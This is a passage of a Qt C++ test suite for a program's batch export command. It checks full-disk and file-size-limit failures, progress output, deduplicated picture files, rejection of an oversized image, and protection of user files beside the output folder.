    // New, larger photographs for the second run, so that it replaces what the first wrote.
    const QString larger = folder + QStringLiteral("-larger");
    for (int column = 0; column < 3; ++column) {
        WzImageSPtr image(new WzImage(600, 400, 1, WzRgbaF{0.1f, 0.2f * float(column), 0.8f, 1.0f}));
        QVERIFY(image->save(QDir(larger).filePath(QStringLiteral("img_%1.jpg").arg(column)), {}));
    }
    FullDiskRun second = fileSystemFull ? exportOnFullFileSystem(project, larger) : FullDiskRun();
    QString reason = QStringLiteral("No space left on device");
    if (!second.ran) {
        reason = QStringLiteral("File too large");
        QTemporaryDir home;
        QString out;
        run({QStringLiteral("-x"), project}, home.path(), 0, out, second.said);
        const QMap<QString, QByteArray> before = folderContents(output);
        for (int column = 0; column < 3; ++column) {
            const QString name = QStringLiteral("img_%1.jpg").arg(column);
            QVERIFY(QFile::remove(QDir(folder).filePath(name)));
            QVERIFY(QFile::copy(QDir(larger).filePath(name), QDir(folder).filePath(name)));
        }
        {
            constexpr rlim_t smallerThanTheFilesWritten = 4096;
            const FileSizeLimit limit(smallerThanTheFilesWritten);
            QVERIFY(limit.active());
            run({QStringLiteral("-x"), project}, home.path(), 1, out, second.said);
        }
        second.exitCode = 1;
        second.outputKept = folderContents(output) == before;
    }
    QCOMPARE(second.exitCode, 1);
    QVERIFY2(second.said.contains(reason), qPrintable(second.said));
    QVERIFY2(second.said.contains(output + QLatin1Char('/')), qPrintable(second.said));
    QVERIFY2(second.outputKept, qPrintable(second.said));
    // Each file that could not be written is named once, with the reason after it.
    const QString cannotWrite = QStringLiteral("Cannot write to file '");
    for (const QString &line : second.said.split(QLatin1Char('\n'))) {
        const qsizetype start = line.indexOf(cannotWrite);
        if (start < 0)
            continue;
        const QString file = line.mid(start + cannotWrite.size()).section(QLatin1Char('\''), 0, 0);
        QVERIFY2(line.count(file) == 1, qPrintable(line));
    }
}

TestBatchExport::FullDiskRun TestBatchExport::exportOnFullFileSystem(const QString &project,
                                                                     const QString &larger) const
{
    const QString script =
        QStringLiteral("out=\"$1\"; rtv=\"$2\"; project=\"$3\"; larger=\"$4\"\n"
                       "mount -t tmpfs -o size=4m tmpfs \"$out\" || exit 77\n"
                       "echo mounted\n"
                       "\"$rtv\" -x \"$project\" >/dev/null 2>&1 || { echo 'first export failed'; exit 3; }\n"
                       "free=$(df --output=avail -B1 \"$out\" | tail -1)\n"
                       "fallocate -l $((free - 64 * 1024)) \"$out/filler\" || exit 4\n"
                       "list() { (cd \"$out\" && find . -type f -exec sha1sum {} + | sort); }\n"
                       "before=$(list)\n"
                       "cp \"$larger\"/*.jpg \"$(dirname \"$project\")\"\n"
                       "\"$rtv\" -x \"$project\"\n"
                       "echo \"exit $?\"\n"
                       "[ \"$before\" = \"$(list)\" ] && echo 'output kept' || echo \"output changed: $(list)\"\n");
    QTemporaryDir home;
    QProcess process;
    process.setProcessEnvironment(headlessEnvironment(home.path()));
    const QString output = QFileInfo(project).dir().filePath(QStringLiteral("output"));
    process.start(QStringLiteral("unshare"),
                  {QStringLiteral("-rm"), QStringLiteral("sh"), QStringLiteral("-c"), script, QStringLiteral("sh"),
                   output, QStringLiteral(RTV_EXECUTABLE), project, larger});
    FullDiskRun second;
    if (!process.waitForStarted() || !process.waitForFinished(180000))
        return second;
    const QString said = QString::fromLocal8Bit(process.readAllStandardOutput());
    // Without "mounted" the namespace or the mount was refused: nothing ran.
    second.ran = said.startsWith(QStringLiteral("mounted\n"));
    const QRegularExpressionMatch exit =
        QRegularExpression(QStringLiteral("^exit (\\d+)$"), QRegularExpression::MultilineOption).match(said);
    second.exitCode = exit.hasMatch() ? exit.captured(1).toInt() : -1;
    second.said = said + QString::fromLocal8Bit(process.readAllStandardError());
    second.outputKept = said.contains(QStringLiteral("\noutput kept\n"));
    return second;
}

namespace {

// Two steps of an export with the same label, the first counted to its end.
class TwoStepExporter : public WzBatchExporter
{
public:
    WzBatchResult exportProject(const WzObjectProjectSPtr &, const WzProgressSPtr &progress) override
    {
        for (int step = 0; step < 2; ++step) {
            progress->start();
            progress->setLabel(QStringLiteral("Tile Images"));
            progress->setMaximum(9);
            if (step == 0)
                progress->setValue(9);
            progress->finish();
        }
        return {true, QStringLiteral("1 output")};
    }
};

} // namespace

// A new step shows its label without the count the step before ended with.
void TestBatchExport::newStepCountsFromNothing()
{
    QBuffer terminal;
    QVERIFY(terminal.open(QIODevice::WriteOnly));
    QTextStream out(&terminal);
    TwoStepExporter exporter;
    QCOMPARE(runBatchExport({m_dir.filePath(QStringLiteral("good/good.rtvx"))}, QString(), exporter, out, out,
                            QSharedPointer<WzTerminalProgress>::create(&terminal)),
             0);
    const QByteArrayList shown = terminal.data().split('\r');
    const qsizetype counted = shown.indexOf("\033[KTile Images 9/9");
    QVERIFY2(counted >= 0, terminal.data().constData());
    QVERIFY2(!shown.mid(counted + 1).contains("\033[KTile Images 9/9"), terminal.data().constData());
    QVERIFY2(shown.mid(counted + 1).contains("\033[KTile Images"), terminal.data().constData());
}

// Pictures that many elements show cost once in "rotavista -x": the SVG document is written as it
// is, never parsed for a drawing unless the output asks for PNG (the SVG renderer names the paint
// it cannot resolve at each parse), and each picture is written once, every element naming that
// file; a small picture is embedded in the script once.
void TestBatchExport::sharedPicturesCostOnce()
{
    constexpr int Elements = 10;
    const QString folder = m_dir.filePath(QStringLiteral("shared"));
    QVERIFY(writeImageProject(folder));
    QByteArray svg = svgOfRectangles(20000);
    svg.insert(svg.indexOf("<rect "), "<rect fill=\"url(#nowhere)\" width=\"2\" height=\"2\"/>");
    QImage noise(64, 64, QImage::Format_ARGB32);
    QRandomGenerator random(7);
    for (int y = 0; y < noise.height(); ++y) {
        for (int x = 0; x < noise.width(); ++x)
            noise.setPixel(x, y, random.generate());
    }
    QByteArray png;
    QBuffer pngBuffer(&png);
    QVERIFY(pngBuffer.open(QIODevice::WriteOnly) && noise.save(&pngBuffer, "PNG"));
    const QByteArray small = pngOfSize(QSize(4, 4));
    QVERIFY(png.size() > 10000 && svg.size() > 10000 && small.size() < 10000);
    QByteArray xml = "<skin><elements>";
    for (int i = 0; i < Elements; ++i) {
        const QByteArray size = "<width>" + QByteArray::number(20 + 10 * i) + "</width><height>"
                                + QByteArray::number(10 + 5 * i) + "</height>";
        const QByteArray number = QByteArray::number(i);
        xml += "<element><type>svg</type><id>s" + number + "</id>" + size + "<image>picture.svg</image></element>";
        xml += "<element><type>image</type><id>p" + number + "</id>" + size
               + "<imageformat>2</imageformat><image>picture.png</image></element>";
        xml += "<element><type>image</type><id>t" + number + "</id>" + size + "<image>small.png</image></element>";
    }
    ZipWriter archive;
    archive.addFile(xml + "</elements></skin>", QStringLiteral("skin.xml"));
    archive.addFile(svg, QStringLiteral("picture.svg"));
    archive.addFile(png, QStringLiteral("picture.png"));
    archive.addFile(small, QStringLiteral("small.png"));
    QCOMPARE(archive.save(folder + QStringLiteral("/shared.wzsk")), 0);
    QVERIFY(replaceInFile(folder + QStringLiteral("/object.rtvx"), "<skinfile>rotavista_controlbar</skinfile>",
                          "<skinfile>$d/shared.wzsk</skinfile>"));

    QTemporaryDir home;
    QTemporaryDir work;
    QProcess process;
    process.setProcessEnvironment(headlessEnvironment(home.path()));
    process.setWorkingDirectory(work.path());
    process.start(QStringLiteral(RTV_EXECUTABLE),
                  {QStringLiteral("--debug"), QStringLiteral("-x"), folder + QStringLiteral("/object.rtvx")});
    QVERIFY(process.waitForFinished(120000));
    QCOMPARE(process.exitCode(), 0);
    QFile log(work.filePath(QStringLiteral("rotavista.log")));
    QVERIFY(log.open(QIODevice::ReadOnly | QIODevice::Text));
    QCOMPARE(QString::fromUtf8(log.readAll()).count(QStringLiteral("Could not resolve property")), 0);

    QMap<QByteArray, QStringList> written; // by content
    QDirIterator files(folder + QStringLiteral("/output/images"), QDir::Files);
    while (files.hasNext()) {
        QFile file(files.next());
        QVERIFY(file.open(QIODevice::ReadOnly));
        written[file.readAll()] << QStringLiteral("images/") + files.fileName();
    }
    QCOMPARE(written.value(svg).size(), 1);
    QCOMPARE(written.value(png).size(), 1);
    QFile script(folder + QStringLiteral("/output/skin.js"));
    QVERIFY(script.open(QIODevice::ReadOnly));
    const QString code = QString::fromUtf8(script.readAll());
    for (const QString &name : {written.value(svg).first(), written.value(png).first()})
        QCOMPARE(code.count(QStringLiteral("basePath + '%1'").arg(name)), Elements);
    // The first element shows the small picture from the script, the others from one file.
    QCOMPARE(code.count(QStringLiteral("data:image/png;base64,")), 1);
    QCOMPARE(code.count(QStringLiteral("basePath + 'images/t1.png'")), Elements - 1);
}

// A photograph of more pixels than an image read whole may hold is refused by the readers before
// a pixel is decoded, whichever road reads it: the export fails naming it, as the window's viewer,
// its thumbnails and its check of added files do.
void TestBatchExport::photographBeyondThePlainBudget()
{
    const QString folder = m_dir.filePath(QStringLiteral("hugephoto"));
    QVERIFY(writeImageProject(folder));
    const QString huge = QDir(folder).filePath(QStringLiteral("huge.png"));
    QVERIFY(writeFile(huge, pngClaiming(QSize(30000, 30000))));
    QVERIFY(replaceInFile(QDir(folder).filePath(QStringLiteral("object.rtvx")), "img_1.jpg", "huge.png"));
    const WzImageFileCheck check = WzImageFileCheck::of(huge);
    QCOMPARE(check.result, WzImageFileCheck::TooLarge);
    QVERIFY2(check.problem.contains(QLatin1String("too large")), qPrintable(check.problem));

    QTemporaryDir home;
    QString out;
    QString err;
    run({QStringLiteral("-x"), QStringLiteral("hugephoto/object.rtvx")}, home.path(), 1, out, err);
    QVERIFY2(err.split(QLatin1Char('\n')).contains(QStringLiteral("  ") + check.problem), qPrintable(err));
}

namespace {

// The project of writeImageProject with its page, skin script and preview beside the project
// file, outside the output's folder, in folder (relative to the project's, empty for its own).
bool writePageBesideProject(const QString &projectFolder, const QString &folder = QString())
{
    const QByteArray prefix = folder.isEmpty() ? QByteArray() : folder.toUtf8() + '/';
    return writeImageProject(projectFolder)
           && replaceInFile(QDir(projectFolder).filePath(QStringLiteral("object.rtvx")),
                            "<filename>output/object.xml</filename>",
                            "<filename>" + prefix + "output/object.xml</filename>")
           && replaceInFile(QDir(projectFolder).filePath(QStringLiteral("object.rtvx")),
                            "<html><filename>output/index.html</filename>",
                            "<html><filename>" + prefix + "index.html</filename>");
}

// Every file in folder but the program's records and the project file, by path, times masked
// (the skin script's too).
QMap<QString, QByteArray> publishedIn(const QString &folder)
{
    QMap<QString, QByteArray> files = OutputComparison::outputOf(folder);
    files.removeIf([](const auto &file) { return file.key().endsWith(QLatin1String(".rtvx")); });
    for (auto file = files.begin(); file != files.end(); ++file) {
        if (file.key().endsWith(QLatin1String(".js")))
            file.value() = OutputComparison::withoutTimes(file.value());
    }
    return files;
}

} // namespace

void TestBatchExport::travelledOutputFolderClaimsNothingBesideIt_data()
{
    QTest::addColumn<bool>("deeper");
    QTest::newRow("copied into another project") << false;
    QTest::newRow("moved one level deeper") << true;
}

// The record an output folder holds names the page its export wrote beside it. Copied into
// another project that holds the user's own page and preview, or moved one level deeper beside
// the user's page and skin script, it claims none of them: the export stops and names each, in
// one message, and they keep their bytes. Told to replace them, it writes what it writes into an
// empty folder.
void TestBatchExport::travelledOutputFolderClaimsNothingBesideIt()
{
    QFETCH(bool, deeper);
    QTemporaryDir home;
    const QString root = m_dir.filePath(deeper ? QStringLiteral("travel_deeper") : QStringLiteral("travel_copied"));
    const QString written = root + QStringLiteral("/p");
    QVERIFY(writePageBesideProject(written));
    QString out;
    QString err;
    run({QStringLiteral("-x"), written + QStringLiteral("/object.rtvx")}, home.path(), 0, out, err);
    QString project = root + QStringLiteral("/q");
    QString beside = project;
    QMap<QString, QByteArray> users;
    if (deeper) {
        project = written;
        beside = written + QStringLiteral("/deeper");
        QVERIFY(QDir().mkpath(beside));
        QVERIFY(QDir().rename(written + QStringLiteral("/output"), beside + QStringLiteral("/output")));
        QVERIFY(writePageBesideProject(project, QStringLiteral("deeper")));
        users = {{QStringLiteral("index.html"), "the user's page"}, {QStringLiteral("skin.js"), "the user's script"}};
    } else {
        QVERIFY(writePageBesideProject(project));
        QCOMPARE(QProcess::execute(QStringLiteral("cp"),
                                   {QStringLiteral("-a"), written + QStringLiteral("/output"), project}),
                 0);
        users = {{QStringLiteral("index.html"), "the user's page"},
                 {QStringLiteral("preview.jpg"), "the user's picture"}};
    }
    for (auto file = users.cbegin(); file != users.cend(); ++file)
        QVERIFY(writeFile(QDir(beside).filePath(file.key()), file.value()));
    const QString projectFile = project + QStringLiteral("/object.rtvx");
    run({QStringLiteral("-x"), projectFile}, home.path(), 1, out, err);
    const QStringList lines = err.split(QLatin1Char('\n')).filter(QStringLiteral("would write over"));
    QVERIFY2(lines.size() == 1, qPrintable(err));
    for (auto file = users.cbegin(); file != users.cend(); ++file) {
        const QString name = QDir(project).relativeFilePath(QDir(beside).filePath(file.key()));
        QVERIFY2(lines.first().contains(QLatin1Char('\'') + name + QLatin1Char('\'')), qPrintable(err));
        QCOMPARE(readFile(QDir(beside).filePath(file.key())), file.value());
    }
    QVERIFY2(lines.first().contains(QStringLiteral("--replace-files")), qPrintable(err));

    run({QStringLiteral("-x"), QStringLiteral("--replace-files"), projectFile}, home.path(), 0, out, err);
    // What an export of the same project into an empty folder writes.
    const QString clean = root + QStringLiteral("/clean");
    QVERIFY(writePageBesideProject(clean, deeper ? QStringLiteral("deeper") : QString()));
    run({QStringLiteral("-x"), clean + QStringLiteral("/object.rtvx")}, home.path(), 0, out, err);
    const QString cleanBeside = deeper ? clean + QStringLiteral("/deeper") : clean;
    const QString difference = OutputComparison::firstDifference(publishedIn(beside), publishedIn(cleanBeside));
    QVERIFY2(difference.isEmpty(), qPrintable(difference));
}

void TestBatchExport::recordNotToBeTrustedIsNoDeadEnd_data()
{
    QTest::addColumn<QString>("record");
    QTest::newRow("another account's") << QStringLiteral("another account");
    QTest::newRow("lost") << QStringLiteral("lost");
}

// An output exported again under another account's key (another machine, a restored home, a
// lost key), or whose record was lost: the record that is not this user's is named once; moved
// away as told, the files that hold what the export writes are no clash, and it is exported.
// Files changed since are named all at once, in one message, and replaced when the user says so.
void TestBatchExport::recordNotToBeTrustedIsNoDeadEnd()
{
    QFETCH(QString, record);
    QTemporaryDir home;
    QTemporaryDir otherHome;
    const QString folder = m_dir.filePath(QStringLiteral("untrusted_") + QString(record).replace(u' ', u'_'));
    QVERIFY(writeImageProject(folder));
    const QString project = QDir(folder).filePath(QStringLiteral("object.rtvx"));
    // Cut into tiles: many files that an export writes.
    QVERIFY(replaceInFile(project, "<leveltileenabled>0</leveltileenabled>", "<leveltilesize>32</leveltilesize>"));
    const QString output = QDir(folder).filePath(QStringLiteral("output"));
    const QString records = QDir(output).filePath(QLatin1String(outputRecordFolderName));
    QString out;
    QString err;
    run({QStringLiteral("-x"), project}, home.path(), 0, out, err);
    const QMap<QString, QByteArray> exported = publishedIn(output);
    QVERIFY(exported.size() > 10);
    QString user = home.path();
    if (record == QLatin1String("lost")) {
        QVERIFY(QDir(records).removeRecursively());
    } else {
        user = otherHome.path();
        run({QStringLiteral("-x"), project}, user, 1, out, err);
        QVERIFY2(err.contains(QStringLiteral("cannot be read here")) && err.contains(records), qPrintable(err));
        QVERIFY(QDir().rename(records, folder + QStringLiteral("/records aside")));
    }
    // The tiles hold what the export writes: no clash. The page and the configuration say when
    // they were written, which differs from one export to the next unless both came in one second.
    const int again = exitCodeOf({QStringLiteral("-x"), project}, user, out, err);
    QVERIFY2(again == 0 || again == 1, qPrintable(err));
    if (again == 1) {
        const QStringList named = err.split(QLatin1Char('\n')).filter(QStringLiteral("would write over"));
        QVERIFY2(named.size() == 1 && !named.first().contains(QStringLiteral("tiles/")), qPrintable(err));
        run({QStringLiteral("-x"), QStringLiteral("--replace-files"), project}, user, 0, out, err);
    }
    QVERIFY2(publishedIn(output) == exported,
             qPrintable(OutputComparison::firstDifference(publishedIn(output), exported)));

    // Two files changed by the user; the record of this user is lost again.
    QVERIFY(writeFile(QDir(output).filePath(QStringLiteral("index.html")), "the user's page"));
    QVERIFY(writeFile(QDir(output).filePath(QStringLiteral("preview.jpg")), "the user's picture"));
    QVERIFY(QDir(records).removeRecursively());
    const QMap<QString, QByteArray> changed = folderContents(output);
    run({QStringLiteral("-x"), project}, user, 1, out, err);
    const QStringList lines = err.split(QLatin1Char('\n')).filter(QStringLiteral("would write over"));
    QVERIFY2(lines.size() == 1, qPrintable(err));
    // Those two, and what says when it was written; never a tile, which holds what the export writes.
    QVERIFY2(!lines.first().contains(QStringLiteral("tiles/")), qPrintable(err));
    for (const QString &name : {QStringLiteral("output/index.html"), QStringLiteral("output/preview.jpg")})
        QVERIFY2(lines.first().contains(QLatin1Char('\'') + name + QLatin1Char('\'')), qPrintable(err));
    QCOMPARE(folderContents(output), changed);
    run({QStringLiteral("-x"), QStringLiteral("--replace-files"), project}, user, 0, out, err);
    QVERIFY2(publishedIn(output) == exported,
             qPrintable(OutputComparison::firstDifference(publishedIn(output), exported)));
}

QTEST_MAIN(TestBatchExport)
#include "tst_batchexport.moc"
